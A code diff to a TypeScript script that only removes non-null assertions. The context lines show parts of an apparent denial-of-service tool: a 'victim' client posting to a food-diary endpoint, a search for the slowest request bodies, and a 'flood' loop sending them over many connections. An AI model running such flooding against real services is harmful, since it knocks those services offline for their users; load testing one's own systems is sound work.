@@ -41,7 +41,7 @@ interface Sent {
 const median = (xs: number[]): number => {
   const s = [...xs].sort((a, b) => a - b);
   const m = Math.floor(s.length / 2);
-  return s.length === 0 ? NaN : s.length % 2 ? s[m]! : (s[m - 1]! + s[m]!) / 2;
+  return s.length === 0 ? NaN : s.length % 2 ? s[m] : (s[m - 1] + s[m]) / 2;
 };
 const percentile = (xs: number[], p: number): number => {
   const s = [...xs].sort((a, b) => a - b);
@@ -192,7 +192,7 @@ async function victim(base: string): Promise<Client> {
     const res = await phone.post(
       '/M/Save',
       usageBody({
-        FoodOrReceipeId: String(hits[e % hits.length]!.FoodOrReceipeId),
+        FoodOrReceipeId: String(hits[e % hits.length].FoodOrReceipeId),
         Day: `${DAY.year}-${DAY.month}-${DAY.day} `,
         CategoryType: String(e % 5),
         FoodUnitAmount: '70',
@@ -247,7 +247,7 @@ async function worstBodies(base: string, all: Target[]): Promise<Worst[]> {
         }
         if (sent.some(refusedUnread)) continue;
         const ms = median(sent.map((s) => s.ms));
-        if (!pick || ms > pick.ms) pick = { candidate, ms, status: sent[0]!.status };
+        if (!pick || ms > pick.ms) pick = { candidate, ms, status: sent[0].status };
       }
       if (pick) worst.push(pick);
     }
@@ -265,7 +265,7 @@ function flood(base: URL, cookie: string, bodies: Candidate[]) {
   let next = 0;
   const loops = Array.from({ length: CONNECTIONS }, async () => {
     while (!stopped) {
-      const c = bodies[next++ % bodies.length]!;
+      const c = bodies[next++ % bodies.length];
       const s = await send(base, agent, 'POST', c.target.path, cookie, c.body);
       // 0: the server closed the connection before its answer was read (a refused upload).
       const key = s.status === 0 ? 'closed' : `${s.status}`;
